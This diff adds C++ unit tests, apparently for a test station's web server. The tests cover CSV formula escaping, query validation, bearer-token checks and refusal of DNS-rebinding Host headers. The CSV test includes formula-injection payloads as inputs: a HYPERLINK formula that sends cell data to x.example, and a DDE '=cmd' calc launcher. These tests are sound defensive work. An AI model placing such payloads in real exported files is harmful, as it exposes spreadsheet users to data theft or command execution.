@@ -143,6 +143,32 @@ TEST(WebDocuments, CsvQuotesFieldsThatNeedIt) {
             "Quenmark-8MP-WLAN,,,failed,GPIO\r\n");
 }
 
+// A cell that a spreadsheet takes for a formula is written as text; a
+// number stays a number.
+TEST(WebDocuments, CsvCellsThatLookLikeFormulasAreText) {
+  const std::pair<const char *, const char *> cases[] = {
+      {"=HYPERLINK(\"http://x.example/?\"&A1,\"go\")", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"go\"\")\""},
+      {"+1+2", "'+1+2"},
+      {"-2+3", "'-2+3"},
+      {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+      {"\tcmd", "'\tcmd"},
+      {"\rcmd", "\"'\rcmd\""},
+      {"-", "'-"},
+      {"-5", "-5"},
+      {"+1.25", "+1.25"},
+      {"QM-1=2", "QM-1=2"},
+  };
+  const std::string before = "4,st,2026-12-18T10:00:00.000Z,2026-12-18T10:00:00.000Z,12,Quenmark-8MP,,";
+  for (const auto &c : cases) {
+    json run = web::runSummary(record(4, "st", "2026-12-18T10:00:00.000Z", 12, c.first, "ok"));
+    EXPECT_EQ(web::csvRow(run), before + c.second + ",ok,\r\n") << c.first;
+  }
+  json failed = record(5, "st", "2026-12-18T10:00:00.000Z", 12, "SN5", "failed");
+  failed["steps"][1]["name"] = "=cmd|' /C calc'!A0";
+  EXPECT_NE(web::csvRow(web::runSummary(failed)).find(",failed,'=cmd|' /C calc'!A0\r\n"), std::string::npos)
+      << web::csvRow(web::runSummary(failed));
+}
+
 TEST(WebDocuments, ParetoGetsItsCumulativeShare) {
   web::Stats stats;
   stats.paretoSteps = json::array({{{"step", "GPIO"}, {"failures", 3}}, {{"step", "USB"}, {"failures", 1}}});
@@ -305,6 +331,9 @@ TEST_F(ServerFixture, ErrorsAreJsonWithTheirStatus) {
       {"/api/runs?since=2026-99-01", 400, "since"},
       {"/api/runs?limit=100000", 400, "limit"},
       {"/api/runs?bogus=1", 400, "bogus"},
+      {"/api/runs?model=13=5", 400, "more than one '='"},
+      {"/api/runs?serial_number=a=b", 400, "more than one '='"},
+      {"/api/runs?model=%zz", 400, "escape"},
       {"/api/stats?limit=5", 400, "paging"},
       {"/api/stats?until=x", 400, "until"},
       {"/api/runs.csv?offset=3", 400, "CSV"},
@@ -454,13 +483,99 @@ TEST_F(ServerFixture, ExpectWithATokenNeedsIt) {
   start(options);
   auto c = client();
   expectJsonError(c.Post("/api/expect", R"({"model": 12})", "application/json"), 401);
-  testhttp::Headers wrong = {{"Authorization", "Bearer guess"}};
-  expectJsonError(c.Post("/api/expect", wrong, R"({"model": 12})", "application/json"), 401);
+  for (const char *wrong : {"Bearer guess", "Bearer s3cret-toke", "Bearer s3cret-token2", "s3cret-token", "Bearer "}) {
+    testhttp::Headers headers = {{"Authorization", wrong}};
+    expectJsonError(c.Post("/api/expect", headers, R"({"model": 12})", "application/json"), 401);
+  }
   testhttp::Headers right = {{"Authorization", "Bearer s3cret-token"}};
   auto res = c.Post("/api/expect", right, R"({"model": 12})", "application/json");
   ASSERT_TRUE(res);
   EXPECT_EQ(res->status, 200) << res->body;
   EXPECT_EQ(orders.size(), 1u);
+}
+
+// Bound to loopback, every request must name this machine as its host: a
+// page of another site whose name resolves to 127.0.0.1 (DNS rebinding)
+// reads nothing, not even the page.
+TEST_F(ServerFixture, LoopbackHostRuleHoldsForEveryRequest) {
+  start();
+  fill(3);
+  auto c = client();
+  std::string port = std::to_string(web::webPort(*server));
+  const char *paths[] = {"/api/runs", "/api/runs.csv", "/api/runs/1", "/api/runs/1/junit", "/api/stats",
+                         "/api/models", "/api/live", "/", "/app.js", "/chart.js"};
+  struct Case {
+    std::string host;
+    bool allowed;
+  };
+  const Case cases[] = {
+      {"evil.example:" + port, false},
+      {"evil.example", false},
+      {"127.0.0.1.evil.example:" + port, false},
+      {"localhost.evil.example", false},
+      {"localhost:" + port, true},
+      {"127.0.0.1:" + port, true},
+      {"127.0.0.1", true},
+      {"[::1]:" + port, true},
+  };
+  for (const Case &k : cases) {
+    for (const char *path : paths) {
+      SCOPED_TRACE(k.host + " " + path);
+      testhttp::Headers headers = {{"Host", k.host}};
+      if (!k.allowed) {
+        expectJsonError(c.Get(path, headers), 403, "host");
+        continue;
+      }
+      auto res = c.Get(path, headers, [](const char *, size_t) { return false; });
+      ASSERT_TRUE(res);
+      EXPECT_EQ(res->status, 200);
+    }
+  }
+}
+
+// Beyond loopback the reads are open to the network, unless the token is
+// required for them too; the page's own files stay open, and a POST needs
+// the header (a cookie would come with a cross-site request).
+TEST_F(ServerFixture, ReadsBeyondLoopbackAreOpenOrNeedTheToken) {
+  web::WebOptions options;
+  options.host = "0.0.0.0";
+  options.token = "s3cret-token";
+  start(options);
+  auto c = client();
+  testhttp::Headers lan = {{"Host", "station.lan:8080"}};
+  auto open = c.Get("/api/runs", lan);
+  ASSERT_TRUE(open);
+  EXPECT_EQ(open->status, 200);
+  server.reset();
+
+  options.tokenReads = true;
+  start(options);
+  c = client();
+  struct Case {
+    const char *path;
+    testhttp::Headers headers;
+    int status;
+  };
+  const Case cases[] = {
+      {"/api/runs", {}, 401},
+      {"/api/runs.csv", {}, 401},
+      {"/api/stats", {}, 401},
+      {"/api/live", {}, 401},
+      {"/api/runs", {{"Authorization", "Bearer guess"}}, 401},
+      {"/api/runs", {{"Cookie", "station-token=guess"}}, 401},
+      {"/api/runs", {{"Authorization", "Bearer s3cret-token"}}, 200},
+      {"/api/runs", {{"Cookie", "theme=dark; station-token=s3cret-token"}}, 200},
+      {"/", {}, 200},
+      {"/app.js", {}, 200},
+  };
+  for (const Case &k : cases) {
+    SCOPED_TRACE(k.path);
+    auto res = c.Get(k.path, k.headers);
+    ASSERT_TRUE(res);
+    EXPECT_EQ(res->status, k.status) << res->body;
+  }
+  testhttp::Headers cookie = {{"Cookie", "station-token=s3cret-token"}};
+  expectJsonError(c.Post("/api/expect", cookie, R"({"model": 12})", "application/json"), 401);
 }
 
 TEST(WebAddress, ParsesAndJudgesAddresses) {
